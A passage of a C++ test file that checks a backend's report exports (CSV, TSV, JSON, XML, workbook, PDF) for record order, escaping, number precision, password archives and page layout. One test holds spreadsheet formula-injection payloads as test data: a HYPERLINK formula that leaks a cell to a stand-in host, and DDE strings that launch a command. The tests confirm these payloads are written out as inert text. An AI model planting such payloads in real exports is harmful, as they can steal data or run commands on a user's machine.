// Report exports of the local backend, each file read back with a reader of
// its format: the chosen records in their order or every record the
// report's query matches, the chosen columns, values that would break a
// naive writer, password archives and the failures that leave no file.

#include "BuildPaths.h"
#include "RIRavaRodidirov/Component.h"
#include "RIRavaRodidirov/LocalBackend.h"
#include "RIRavaRodidirov/Plexora.h"
#include "RIRavaRodidirov/Report/Cacher.h"
#include "RIRavaRodidirov/Report/ExportConfiguration.h"
#include "RIRavaRodidirov/Report/ReportExport.h"
#include "RIRavaRodidirov/SearchableColumn.h"
#include "RIRavaRodidirov/ServiceLocator.h"

#include "Foundation/Data.h"
#include "Foundation/FileManager.h"

#include "support/RuntimeFixture.h"

#include <fontconfig/fontconfig.h>
#include <gtest/gtest.h>
#include <libxml/parser.h>
#include <libxml/tree.h>
#include <poppler/cpp/poppler-document.h>
#include <poppler/cpp/poppler-font.h>
#include <poppler/cpp/poppler-image.h>
#include <poppler/cpp/poppler-page-renderer.h>
#include <poppler/cpp/poppler-page.h>
#include <unicode/uchar.h>
#include <nlohmann/json.hpp>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <random>
#include <regex>
#include <set>
#include <sstream>

#include <unistd.h>

using namespace RIRavaRodidirov;
using Reports::ExportActionType;
using Reports::ExportConfiguration;
using Reports::ExportFileType;
namespace fs = std::filesystem;

namespace {

using Rows = std::vector<std::vector<std::string>>;

// RFC 4180 with "\r\n" rows: quoted fields may hold separators, quotes and breaks. A
// spreadsheet whose locale lists with ";" reads the same file split at ";".
Rows readCSV(const std::string& text, char separator = ',') {
    Rows rows(1);
    std::string field;
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == separator) {
            rows.back().push_back(std::move(field));
            field.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            rows.back().push_back(std::move(field));
            field.clear();
            rows.emplace_back();
            ++i;
        } else {
            field += c;
        }
    }
    if (rows.back().empty()) rows.pop_back();
    return rows;
}

// A TSV cell with its escapes undone, as a TSV reader does.
std::string tsvUnescaped(const std::string& cell) {
    std::string text;
    for (std::size_t i = 0; i < cell.size(); ++i) {
        if (cell[i] != '\\' || i + 1 == cell.size()) {
            text += cell[i];
            continue;
        }
        const char next = cell[++i];
        text += next == 't' ? '\t' : next == 'n' ? '\n' : next == 'r' ? '\r' : next;
    }
    return text;
}

Rows readTSV(const std::string& text) {
    Rows rows;
    std::size_t start = 0;
    for (auto end = text.find("\r\n"); end != std::string::npos; end = text.find("\r\n", start)) {
        std::vector<std::string> cells;
        std::string line = text.substr(start, end - start);
        std::size_t from = 0;
        for (auto tab = line.find('\t'); tab != std::string::npos; tab = line.find('\t', from)) {
            cells.push_back(line.substr(from, tab - from));
            from = tab + 1;
        }
        cells.push_back(line.substr(from));
        rows.push_back(std::move(cells));
        start = end + 2;
    }
    return rows;
}

std::string attribute(xmlNode* node, const char* name) {
    xmlChar* value = xmlGetProp(node, reinterpret_cast<const xmlChar*>(name));
    std::string out = value ? reinterpret_cast<const char*>(value) : "";
    xmlFree(value);
    return out;
}

std::string content(xmlNode* node) {
    xmlChar* value = xmlNodeGetContent(node);
    std::string out = value ? reinterpret_cast<const char*>(value) : "";
    xmlFree(value);
    return out;
}

bool named(xmlNode* node, const char* name) {
    return node->type == XML_ELEMENT_NODE &&
           xmlStrcmp(node->name, reinterpret_cast<const xmlChar*>(name)) == 0;
}

using XmlDocument = std::unique_ptr<xmlDoc, decltype(&xmlFreeDoc)>;
XmlDocument parseXML(const std::string& text) {
    return XmlDocument(xmlReadMemory(text.data(), int(text.size()), nullptr, "UTF-8", XML_PARSE_NONET),
                       xmlFreeDoc);
}

// The JSON and XML files: one row of ID and values per record, in order.
Rows readJSON(const std::string& text, const std::vector<std::string>& columns) {
    Rows rows;
    const auto document = nlohmann::json::parse(text);
    for (const auto& record : document.at("records")) {
        std::vector<std::string> row{record.at("ID").get<std::string>()};
        for (const auto& column : columns) row.push_back(record.at(column).get<std::string>());
        rows.push_back(std::move(row));
    }
    return rows;
}

Rows readXML(const std::string& text) {
    Rows rows;
    auto document = parseXML(text);
    if (!document) return {{"<not well-formed>"}};
    for (xmlNode* record = xmlDocGetRootElement(document.get())->children; record; record = record->next) {
        if (!named(record, "record")) continue;
        std::vector<std::string> row{attribute(record, "id")};
        for (xmlNode* field = record->children; field; field = field->next)
            if (named(field, "field")) row.push_back(content(field));
        rows.push_back(std::move(row));
    }
    return rows;
}

// The workbook's first sheet as rows of texts, with whether each cell is a number.
struct Sheet {
    Rows rows;
    std::vector<std::vector<bool>> numbers;
};
Sheet readWorkbook(const Foundation::Data& bytes) {
    const auto part = [&](const std::string& name) {
        auto file = Reports::unzippedFile(bytes, name, std::nullopt);
        return file ? file->toString() : std::string();
    };
    std::vector<std::string> shared;
    if (auto strings = parseXML(part("xl/sharedStrings.xml"))) {
        for (xmlNode* si = xmlDocGetRootElement(strings.get())->children; si; si = si->next)
            if (named(si, "si")) shared.push_back(content(si));
    }
    Sheet sheet;
    auto document = parseXML(part("xl/worksheets/sheet1.xml"));
    if (!document) return sheet;
    for (xmlNode* data = xmlDocGetRootElement(document.get())->children; data; data = data->next) {
        if (!named(data, "sheetData")) continue;
        for (xmlNode* row = data->children; row; row = row->next) {
            if (!named(row, "row")) continue;
            sheet.rows.emplace_back();
            sheet.numbers.emplace_back();
            for (xmlNode* cell = row->children; cell; cell = cell->next) {
                if (!named(cell, "c")) continue;
                const bool isString = attribute(cell, "t") == "s";
                const auto value = content(cell);
                sheet.rows.back().push_back(isString ? shared.at(std::stoul(value)) : value);
                sheet.numbers.back().push_back(!isString);
            }
        }
    }
    return sheet;
}

// Built as a value and assigned: clang takes the nested settings type as not
// default-constructible through std::optional while its enclosing type is defined.
ExportConfiguration::PDFConfiguration pdfSettings() {
    return {};
}

std::string pdfText(const Foundation::Data& bytes) {
    std::unique_ptr<poppler::document> document(poppler::document::load_from_raw_data(
        reinterpret_cast<const char*>(bytes.bytes()), int(bytes.count())));
    if (!document) return "<no PDF>";
    std::string text;
    for (int i = 0; i < document->pages(); ++i) {
        std::unique_ptr<poppler::page> page(document->create_page(i));
        const auto utf8 = page->text().to_utf8();
        text.append(utf8.begin(), utf8.end());
        text += '\f';
    }
    return text;
}

// The words of a PDF as poppler reads them, page by page, with their boxes
// and font sizes; a locked document (no or a wrong password) reads as locked.
struct PDFBox {
    double left = 0, top = 0, right = 0, bottom = 0;
    PDFBox united(const PDFBox& o) const {
        return {std::min(left, o.left), std::min(top, o.top), std::max(right, o.right),
                std::max(bottom, o.bottom)};
    }
};
struct PDFWord {
    std::string text;
    PDFBox box;
    double fontSize = 0;
};
struct PDFPage {
    double width = 0, height = 0;
    std::vector<PDFWord> words;
};
struct PDFRead {
    bool opened = false;
    bool locked = false;
    std::vector<PDFPage> pages;
};

PDFRead readPDF(const Foundation::Data& bytes, const std::string& password = {}) {
    PDFRead read;
    std::unique_ptr<poppler::document> document(poppler::document::load_from_raw_data(
        reinterpret_cast<const char*>(bytes.bytes()), int(bytes.count()), password, password));
    if (!document) return read;
    read.opened = true;
    read.locked = document->is_locked();
    if (read.locked) return read;
    for (int i = 0; i < document->pages(); ++i) {
        std::unique_ptr<poppler::page> page(document->create_page(i));
        PDFPage out{page->page_rect().width(), page->page_rect().height(), {}};
        for (const auto& box : page->text_list(poppler::page::text_list_include_font)) {
            const auto utf8 = box.text().to_utf8();
            const auto r = box.bbox();
            out.words.push_back({std::string(utf8.begin(), utf8.end()),
                                 {r.left(), r.top(), r.right(), r.bottom()},
                                 box.get_font_size()});
        }
        read.pages.push_back(std::move(out));
    }
    return read;
}

// The boxes of every run of words that reads the phrase, one box each.
std::vector<PDFBox> phraseBoxes(const PDFPage& page, const std::string& phrase) {
    std::vector<std::string> parts;
    std::istringstream split(phrase);
    for (std::string word; split >> word;) parts.push_back(word);
    std::vector<PDFBox> found;
    for (std::size_t i = 0; !parts.empty() && i + parts.size() <= page.words.size(); ++i) {
        bool match = true;
        for (std::size_t k = 0; match && k < parts.size(); ++k) match = page.words[i + k].text == parts[k];
        if (!match) continue;
        auto box = page.words[i].box;
        for (std::size_t k = 1; k < parts.size(); ++k) box = box.united(page.words[i + k].box);
        found.push_back(box);
    }
    return found;
}

class ReportExportTest : public RuntimeFixture {
protected:
    void SetUp() override {
        RuntimeFixture::SetUp();
        setNetworkAvailable(true);
        const auto* test = ::testing::UnitTest::GetInstance()->current_test_info();
        data = fs::temp_directory_path() /
               ("plx-export-" + std::string(test->name()) + "-" + std::to_string(::getpid()));
        fs::remove_all(data);
        fs::create_directories(data);
        ServiceLocator::setDefaultBackendFolders(fs::path(plx::build::resourcesDir()) / "sample-app", data);
        backend = ServiceLocator::defaultBackend();
    }
    void TearDown() override {
        backend.reset();
        ServiceLocator::reset();
        setNetworkAvailable(true);
        fs::remove_all(data);
        RuntimeFixture::TearDown();
    }

    static Reports::ReportInfo orders() {
        Reports::ReportInfo info;
        info.appOwner = "plexora_demo";
        info.appLinkName = "field_service";
        info.linkName = "All_Work_Orders";
        return info;
    }
    ListReport page(const ReportAPIConfiguration& query, int limit) {
        ListReportAPIConfiguration configuration;
        configuration.moreInfo = query;
        configuration.fetchMode = {1, limit};
        std::optional<Result<ListReport>> answer;
        backend->fetchListReport(
            orders(), configuration, [&](Result<ListReport> r) { answer = std::move(r); }, false);
        pump();
        EXPECT_TRUE(answer && *answer);
        return answer && *answer ? **answer : ListReport{};
    }
    std::string value(const std::string& recordID, const std::string& column) {
        auto values = backend->recordValues("plexora_demo", "field_service", "All_Work_Orders", recordID);
        if (!values) return "<no record>";
        for (const auto& [name, text] : *values)
            if (name == column) return text;
        return "";
    }
    Result<Foundation::Data> exported(const ExportActionType& option,
                                      const ExportConfiguration& configuration,
                                      const ReportAPIConfiguration& query = {}) {
        std::optional<Result<Foundation::Data>> answer;
        backend->exportReport(orders(), option, query, configuration, [&](auto r) { answer = std::move(r); });
        pump();
        EXPECT_TRUE(answer.has_value());
        return answer ? std::move(*answer) : Result<Foundation::Data>(Foundation::Data());
    }
    std::string firstID() {
        auto first = page({}, 1);
        return first.records.empty() ? std::string() : first.records[0].recordID;
    }
    static ExportConfiguration config(ExportFileType type, std::vector<std::string> columns = {}) {
        auto configuration = ExportConfiguration::config(type, "Orders");
        configuration.columns = std::move(columns);
        return configuration;
    }

    fs::path data;
    std::shared_ptr<LocalBackend> backend;
};

TEST_F(ReportExportTest, EveryTypeHoldsTheChosenRecordsInTheirOrderAndColumns) {
    auto first = page({}, 3);
    ASSERT_EQ(first.records.size(), 3u);
    // Chosen out of list order; an unknown column is left out.
    const std::vector<std::string> ids{first.records[2].recordID, first.records[0].recordID};
    const std::vector<std::string> columns{"Problem", "No_Such_Column", "Estimated_Cost"};
    const auto option = ExportActionType::records(ids);
    Rows expected;
    for (const auto& id : ids) expected.push_back({id, value(id, "Problem"), value(id, "Estimated_Cost")});
    const auto withoutIDs = [&] {
        Rows rows{{"Problem", "Estimated cost"}};
        for (const auto& row : expected) rows.push_back({row[1], row[2]});
        return rows;
    }();

    auto csv = exported(option, config(ExportFileType::csv, columns));
    ASSERT_TRUE(csv) << csv.error()->localizedDescription();
    EXPECT_EQ(readCSV(csv->toString()), withoutIDs);

    auto tsv = exported(option, config(ExportFileType::tsv, columns));
    ASSERT_TRUE(tsv);
    EXPECT_EQ(readTSV(tsv->toString()), withoutIDs);

    auto json = exported(option, config(ExportFileType::json, columns));
    ASSERT_TRUE(json);
    EXPECT_EQ(readJSON(json->toString(), {"Problem", "Estimated_Cost"}), expected);

    auto xml = exported(option, config(ExportFileType::xml, columns));
    ASSERT_TRUE(xml);
    EXPECT_EQ(readXML(xml->toString()), expected);

    auto xlsx = exported(option, config(ExportFileType::xls, columns));
    ASSERT_TRUE(xlsx);
    const auto sheet = readWorkbook(*xlsx);
    ASSERT_EQ(sheet.rows.size(), 3u);
    EXPECT_EQ(sheet.rows[0], withoutIDs[0]);
    EXPECT_EQ(sheet.rows[1][0], expected[0][1]);
    // The cost is a number cell holding the stored amount.
    EXPECT_TRUE(sheet.numbers[1][1]);
    EXPECT_DOUBLE_EQ(std::stod(sheet.rows[1][1]), std::stod(expected[0][2]));
    EXPECT_FALSE(sheet.numbers[1][0]);

    // A PDF lists the records as a table by default, as blocks of "name:
    // value" lines in the summary display.
    auto pdf = exported(option, config(ExportFileType::pdf, columns));
    ASSERT_TRUE(pdf);
    auto text = pdfText(*pdf);
    EXPECT_NE(text.find("All Work Orders"), std::string::npos) << text;
    const auto head = text.find("Problem");
    auto at0 = text.find(expected[0][1], head == std::string::npos ? 0 : head);
    auto at1 = text.find(expected[1][1], at0 == std::string::npos ? 0 : at0 + 1);
    EXPECT_NE(head, std::string::npos) << text;
    EXPECT_NE(at0, std::string::npos) << text;
    EXPECT_NE(at1, std::string::npos) << "second record after the first";
    EXPECT_EQ(text.find("Problem: "), std::string::npos) << "a table, not blocks";

    auto summary = config(ExportFileType::pdf, columns);
    summary.exportType.pdf = pdfSettings();
    summary.exportType.pdf->displayType = ExportConfiguration::PDFConfiguration::DisplayType::summary;
    pdf = exported(option, summary);
    ASSERT_TRUE(pdf);
    text = pdfText(*pdf);
    at0 = text.find("Problem: " + expected[0][1]);
    at1 = text.find("Problem: " + expected[1][1], at0 == std::string::npos ? 0 : at0 + 1);
    EXPECT_NE(at0, std::string::npos) << text;
    EXPECT_NE(at1, std::string::npos) << "second record after the first";
}

// A number cell holds a double: a whole number past 2^53, or any number of
// more digits than a spreadsheet keeps, would read back as another number,
// so the workbook writes it as text; the others stay number cells.
TEST_F(ReportExportTest, TheWorkbookWritesANumberItsCellCannotHoldExactlyAsText) {
    const auto id = firstID();
    struct Case {
        const char* stored;
        bool numberCell;
    };
    const Case cases[] = {{"9223372036854775807", false},
                          {"12345678901234567890", false},
                          {"9007199254740993", false},
                          {"-9007199254740993", false},
                          {"0.1234567890123456789", false},
                          {"1e400", false},
                          {"9007199254740992", false},
                          {"999999999999999", true},
                          {"123456789012345", true},
                          {"1000000000000000000000", true},
                          {"-12.50", true},
                          {"0.000000000000001", true}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.stored);
        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                           {{"Estimated_Cost", c.stored}}));
        auto xlsx =
            exported(ExportActionType::records({id}), config(ExportFileType::xls, {"Estimated_Cost"}));
        ASSERT_TRUE(xlsx);
        const auto sheet = readWorkbook(*xlsx);
        ASSERT_EQ(sheet.rows.size(), 2u);
        EXPECT_EQ(sheet.numbers[1][0], c.numberCell);
        if (c.numberCell)
            EXPECT_EQ(std::stod(sheet.rows[1][0]), std::stod(c.stored));
        else
            EXPECT_EQ(sheet.rows[1][0], c.stored) << "every digit as stored";
    }
}

TEST_F(ReportExportTest, AllRecordsAreWhatTheReportsQueryMatchesInItsOrder) {
    ReportAPIConfiguration query;
    Reports::ReportQueryItems items;
    std::vector<ConditionValue> wanted{{"Chen Wei", "Chen Wei"}};
    items.searchedColumns = std::vector<SearchableColumn>{SearchableColumn(
        "Technician", "Technician", {}, *columnTypeFromRaw(0), {},
        SearchCondition(*searchOperatorFromRaw(18), wanted, SearchCondition::ValueType::applied),
        std::nullopt, ColumnAccessType::standard)};
    query.queryItems = items;
    auto matching = page(query, 1000);
    ASSERT_GT(matching.records.size(), 1u);
    ASSERT_LT(matching.records.size(), 300u);

    auto csv = exported(ExportActionType::allRecords(), config(ExportFileType::json, {"Technician"}), query);
    ASSERT_TRUE(csv);
    const auto rows = readJSON(csv->toString(), {"Technician"});
    ASSERT_EQ(rows.size(), matching.records.size());
    for (std::size_t i = 0; i < rows.size(); ++i) {
        EXPECT_EQ(rows[i][0], matching.records[i].recordID);
        EXPECT_EQ(rows[i][1], "Chen Wei");
    }
    // An empty selection is no records, not all of them.
    auto none = exported(ExportActionType::records({}), config(ExportFileType::csv, {"Technician"}));
    ASSERT_TRUE(none);
    EXPECT_EQ(readCSV(none->toString()), (Rows{{"Technician"}}));
}

// A TSV reader that undoes the escapes reads each text back as stored, and a
// reader that splits lines and tabs alone still finds one record a line.
TEST_F(ReportExportTest, TSVKeepsBreaksTabsAndBackslashesAsEscapes) {
    const auto id = firstID();
    const struct {
        std::string stored;
        std::string written;
    } cases[] = {
        {"Leak at\nvalve 4", "Leak at\\nvalve 4"},
        {"two\r\nlines", "two\\r\\nlines"},
        {"a\tb", "a\\tb"},
        {"C:\\temp\\new", "C:\\\\temp\\\\new"},  // a written "\n" is no break
        {"ends with \\", "ends with \\\\"},
        {"\n", "\\n"},
        {"plain", "plain"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.written);
        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                           {{"Problem", c.stored}}));
        auto tsv =
            exported(ExportActionType::records({id}), config(ExportFileType::tsv, {"Problem", "Site"}));
        ASSERT_TRUE(tsv);
        const auto rows = readTSV(tsv->toString());
        ASSERT_EQ(rows.size(), 2u) << "one line a record";
        EXPECT_EQ(rows.at(1), (std::vector<std::string>{c.written, value(id, "Site")}));
        EXPECT_EQ(tsvUnescaped(rows.at(1).at(0)), c.stored);
    }
}

TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
    const auto id = firstID();
    const std::string hostile = "a,\"b\"\r\nc\t<d>&amp;\x01 =1+2";
    ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                       {{"Problem", hostile}}));
    const auto option = ExportActionType::records({id});

    // A quoted CSV cell is one cell: what it holds reads back as stored, also to a reader
    // that splits at ";" or a tab.
    auto csv = exported(option, config(ExportFileType::csv, {"Problem", "Site"}));
    ASSERT_TRUE(csv);
    EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{hostile, value(id, "Site")}));
    auto alone = exported(option, config(ExportFileType::csv, {"Problem"}));
    ASSERT_TRUE(alone);
    for (const char separator : {';', '\t'})
        EXPECT_EQ(readCSV(alone->toString(), separator).at(1), (std::vector<std::string>{hostile}))
            << "split at " << int(separator);

    // TSV cannot quote: breaks and tabs are written escaped, the columns stay put, and a
    // reader splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded there and
    // at the start.
    auto tsv = exported(option, config(ExportFileType::tsv, {"Problem", "Site"}));
    ASSERT_TRUE(tsv);
    EXPECT_EQ(readTSV(tsv->toString()).at(1),
              (std::vector<std::string>{"'a,\"b\"\\r\\nc\\t<d>&amp;'\x01 =1+2", value(id, "Site")}));

    // XML cannot hold the control character at all: it reads U+FFFD; the rest is text.
    auto xml = exported(option, config(ExportFileType::xml, {"Problem"}));
    ASSERT_TRUE(xml);
    EXPECT_EQ(readXML(xml->toString()).at(0),
              (std::vector<std::string>{id, "a,\"b\"\r\nc\t<d>&amp;\xEF\xBF\xBD =1+2"}));

    auto json = exported(option, config(ExportFileType::json, {"Problem"}));
    ASSERT_TRUE(json);
    EXPECT_EQ(readJSON(json->toString(), {"Problem"}).at(0), (std::vector<std::string>{id, hostile}));

    // The spreadsheet keeps "=1+2" as text, never a formula.
    auto xlsx = exported(option, config(ExportFileType::xls, {"Problem"}));
    ASSERT_TRUE(xlsx);
    const auto sheetXML = Reports::unzippedFile(*xlsx, "xl/worksheets/sheet1.xml", std::nullopt);
    ASSERT_TRUE(sheetXML);
    EXPECT_EQ(sheetXML->toString().find("<f>"), std::string::npos);
}

// A value a spreadsheet would run as a formula is written as text behind a
// single quote; plain numbers, negative ones included, stay numbers. A CSV
// cell is quoted whatever separator it holds, so only its start is guarded;
// TSV quotes nothing, so every piece a reader may split it to is guarded too.
// How a spreadsheet reads a cell (below).
bool formulaAt(std::string_view cell);

TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
    using namespace std::string_literals;
    const auto id = firstID();
    struct Case {
        std::string value;
        bool startsFormula;
        // The TSV cell as written where a piece after a separator is guarded too.
        std::optional<std::string> tsvCell = std::nullopt;
    } cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true},
        {"+cmd|' /C calc'!A0", true},
        {"-2+3+cmd|' /C calc'!A0", true},
        {"@SUM(1+1)*cmd|' /C calc'!A0", true},
        {"\t=1+2", true},
        {"\r=1+2", true},
        // Control characters and spaces before the formula are passed over.
        {"\0=1+1"s, true},
        {"\x01=1+1", true},
        {"\x1f\x7f =1+1", true},
        {" @x", true},
        {"-12.50", false},
        {"2491", false},
        {"a=b", false},
        {"\x01-12.5", false},
        // A reader that splits a TSV line on ";" or "," starts a cell after it: that piece is guarded too.
        {"x;=cmd|' /C calc'!A0", false, "'x;'=cmd|' /C calc'!A0"},
        {"x,=1+1", false, "'x,'=1+1"},
        {"x;=1+1", false, "'x;'=1+1"},
        {"x, +1+cmd|' /C calc'!A0", false, "'x,' +1+cmd|' /C calc'!A0"},
        {"x;\0=1+1"s, false, "'x;'\0=1+1"s},
        {"x\t=1+1", false},  // the tab is written escaped: no reader splits there
        {"=1;=2,-x", true, "'=1;'=2,'-x"},
        {"Meet at 5, @reception", false, "'Meet at 5,' @reception"},
        {"Pressure dropped, -5 bar", false, "'Pressure dropped,' -5 bar"},
        {"Call; +1 206 555 0163", false, "'Call;' +1 206 555 0163"},
        {"2;-3", false},
        {"a, b; c", false},
    };
    const auto tsvCell = [](const std::string& text) {
        std::string written;
        for (const char c : text) written += c == '\t' ? "\\t" : c == '\r' ? "\\r" : std::string(1, c);
        return written;
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.value);
        const std::string csvWritten = c.startsFormula ? "'" + c.value : c.value;
        const std::string tsvWritten = tsvCell(c.tsvCell ? *c.tsvCell : csvWritten);
        // Split where a reader may, every piece of the TSV cell is text.
        for (std::size_t at = 0; at <= tsvWritten.size();) {
            const auto next = tsvWritten.find_first_of(",;\t", at);
            const auto piece =
                tsvWritten.substr(at, next == std::string::npos ? std::string::npos : next - at);
            EXPECT_FALSE(formulaAt(piece) && piece.find('\'') != 0) << "the piece " << piece;
            if (next == std::string::npos) break;
            at = next + 1;
        }
        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                           {{"Problem", c.value}}));
        auto csv = exported(ExportActionType::records({id}), config(ExportFileType::csv, {"Problem"}));
        ASSERT_TRUE(csv);
        // Whichever separator the reader splits at, the CSV cell is one cell and starts as text.
        for (const char separator : {',', ';', '\t'}) {
            const auto read = readCSV(csv->toString(), separator).at(1);
            EXPECT_EQ(read, (std::vector<std::string>{csvWritten})) << "split at " << int(separator);
        }
        if (c.startsFormula) {
            EXPECT_NE(csv->toString().find("\"'"), std::string::npos) << "the neutralised cell is quoted";
        }
        auto tsv = exported(ExportActionType::records({id}), config(ExportFileType::tsv, {"Problem"}));
        ASSERT_TRUE(tsv);
        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{tsvWritten}));
    }
}

TEST_F(ReportExportTest, APasswordWrapsTheFileInAnArchiveOnlyItOpens) {
    const auto id = firstID();
    auto configuration = config(ExportFileType::csv, {"Problem"});
    configuration.password = "s3cret!";
    auto archive = exported(ExportActionType::records({id}), configuration);
    ASSERT_TRUE(archive) << archive.error()->localizedDescription();

    auto opened = Reports::unzippedFile(*archive, "Orders.csv", std::string("s3cret!"));
    ASSERT_TRUE(opened) << opened.error()->localizedDescription();
    EXPECT_EQ(readCSV(opened->toString()).at(1).at(0), value(id, "Problem"));
    EXPECT_FALSE(Reports::unzippedFile(*archive, "Orders.csv", std::string("wrong")));
    EXPECT_FALSE(Reports::unzippedFile(*archive, "Orders.csv", std::nullopt));

    // The workbook cannot be encrypted here: refused, not sent bare.
    auto workbook = config(ExportFileType::xls);
    workbook.password = "s3cret!";
    EXPECT_FALSE(exported(ExportActionType::records({id}), workbook));

    // Two typings that differ protect with neither: the export fails.
    using Password = ExportConfiguration::Password;
    const auto typed = [](Password password) {
        ExportConfiguration::ExportType csv;
        csv.fileType = ExportFileType::csv;
        return ExportConfiguration::make("Orders", csv, {{"Problem"}}, std::move(password));
    };
    EXPECT_FALSE(exported(ExportActionType::records({id}), typed({"s3cret!", "s3cret?"})));
    auto agreed = exported(ExportActionType::records({id}), typed({"s3cret!", "s3cret!"}));
    ASSERT_TRUE(agreed);
    EXPECT_TRUE(Reports::unzippedFile(*agreed, "Orders.csv", std::string("s3cret!")));
    EXPECT_FALSE(typed({"s3cret!", std::nullopt}).password) << "half a password is none";
}

TEST_F(ReportExportTest, APDFsPagesTakeTheConfiguredPaperAndOrientation) {
    using PDF = ExportConfiguration::PDFConfiguration;
    struct Case {
        std::optional<PDF> layout;
        double width, height;
    };
    PDF letterLandscape;
    letterLandscape.paperSize = PDF::PaperSize::letter;
    letterLandscape.orientation = PDF::Orientation::landscape;
    PDF custom;
    custom.paperSize = PDF::PaperSize::custom;
    const Case cases[] = {{std::nullopt, 595, 842}, {letterLandscape, 792, 612}, {custom, 595, 842}};
    for (const auto& c : cases) {
        auto configuration = config(ExportFileType::pdf, {"Problem"});
        configuration.exportType.pdf = c.layout;
        auto pdf = exported(ExportActionType::records({firstID()}), configuration);
        ASSERT_TRUE(pdf);
        std::unique_ptr<poppler::document> document(poppler::document::load_from_raw_data(
            reinterpret_cast<const char*>(pdf->bytes()), int(pdf->count())));
        ASSERT_TRUE(document && document->pages() > 0);
        std::unique_ptr<poppler::page> page(document->create_page(0));
        EXPECT_DOUBLE_EQ(page->page_rect().width(), c.width);
        EXPECT_DOUBLE_EQ(page->page_rect().height(), c.height);
    }
}

TEST_F(ReportExportTest, APDFsHeaderAndFooterPrintOnEveryPageInsideItsMargins) {
    using PDF = ExportConfiguration::PDFConfiguration;
    using Content = PDF::PageContent;
    const std::vector<std::string> columns{"Technician", "Problem"};
    // Every record of the CSV, counted by technician, is a row of the PDF.
    auto csv = exported(ExportActionType::allRecords(), config(ExportFileType::csv, columns));
    ASSERT_TRUE(csv);
    std::map<std::string, int> perTechnician;
    const auto rows = readCSV(csv->toString());
    for (std::size_t i = 1; i < rows.size(); ++i) ++perTechnician[rows[i].at(0)];
    ASSERT_EQ(rows.size(), 301u);

    for (const float inches : {1.0F, 0.1F}) {
        SCOPED_TRACE(inches);
        PDF layout;
        layout.margin = {inches, inches, inches, inches};
        layout.headerContent = {{Content::Kind::title, "Work orders", PDF::Position::left},
                                {Content::Kind::date, "29 Dec 2026, 10:00 AM", PDF::Position::center}};
        layout.footerContent = {{Content::Kind::pageNumber, "Page 1", PDF::Position::right}};
        auto configuration = config(ExportFileType::pdf, columns);
        configuration.exportType.pdf = layout;
        auto pdf = exported(ExportActionType::allRecords(), configuration);
        ASSERT_TRUE(pdf);
        const auto read = readPDF(*pdf);
        ASSERT_GT(read.pages.size(), 2u) << "300 rows take several pages";
        const double margin = inches * 72;
        std::map<std::string, int> printed;
        for (std::size_t p = 0; p < read.pages.size(); ++p) {
            SCOPED_TRACE("page " + std::to_string(p + 1));
            const auto& page = read.pages[p];
            const auto title = phraseBoxes(page, "Work orders");
            const auto date = phraseBoxes(page, "29 Dec 2026, 10:00 AM");
            const auto number = phraseBoxes(page, "Page " + std::to_string(p + 1));
            ASSERT_EQ(title.size(), 1u);
            ASSERT_EQ(date.size(), 1u);
            ASSERT_EQ(number.size(), 1u) << "the page's own number";
            EXPECT_NEAR(title[0].left, margin, 1.5);
            EXPECT_NEAR((date[0].left + date[0].right) / 2, page.width / 2, 1.5);
            EXPECT_NEAR(number[0].right, page.width - margin, 1.5);
            EXPECT_LT(title[0].top, margin + 4) << "the header on the top margin";
            EXPECT_GT(number[0].bottom, page.height - margin - 4) << "the footer on the bottom margin";
            EXPECT_EQ(phraseBoxes(page, "Technician").size(), 1u) << "the column names head each page";
            for (const auto& word : page.words) {
                EXPECT_GE(word.box.left, margin - 0.5) << word.text;
                EXPECT_LE(word.box.right, page.width - margin + 0.5) << word.text;
                EXPECT_GE(word.box.top, margin - 0.5) << word.text;
                EXPECT_LE(word.box.bottom, page.height - margin + 0.5) << word.text;
            }
            for (const auto& [name, count] : perTechnician)
                printed[name] += int(phraseBoxes(page, name).size());
        }
        EXPECT_EQ(printed, perTechnician) << "no row lost or repeated at a page break";
    }
}

TEST_F(ReportExportTest, APDFTablesColumnScalingSizesItsText) {
    using Scaling = ExportConfiguration::PDFConfiguration::Scaling;
    // Every column: wider than a portrait A4 page at the actual width.
    const std::vector<std::string> columns{"Technician", "Problem",  "Priority",       "Status",
                                           "Site",       "Due_Date", "Estimated_Cost", "Site_Phone",
                                           "Site_Email", "Site_Page"};
    const auto id = firstID();
    const auto email = value(id, "Site_Email");
    struct Case {
        const char* name;
        Scaling scaling;
        double minFont, maxFont;
        // The e-mail address on one line, not wrapped.
        bool whole;
    };
    // A size whose widest words do not fit the page prints smaller, as much
    // as they need: words are never broken.
    const Case cases[] = {
        {"actual width", Scaling::actualWidth(), 8.5, 10.1, false},
        {"content based", Scaling::contentBased(), 3, 9.5, true},
        {"50 %", Scaling::scaled(50), 4.9, 5.1, true},
        {"200 %", Scaling::scaled(200), 8.5, 10.1, false},
        {"a percentage out of range", Scaling::scaled(100000), 8.5, 10.1, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto configuration = config(ExportFileType::pdf, columns);
        configuration.exportType.pdf = pdfSettings();
        configuration.exportType.pdf->scaling = c.scaling;
        auto pdf = exported(ExportActionType::records({id}), configuration);
        ASSERT_TRUE(pdf);
        const auto read = readPDF(*pdf);
        ASSERT_FALSE(read.pages.empty());
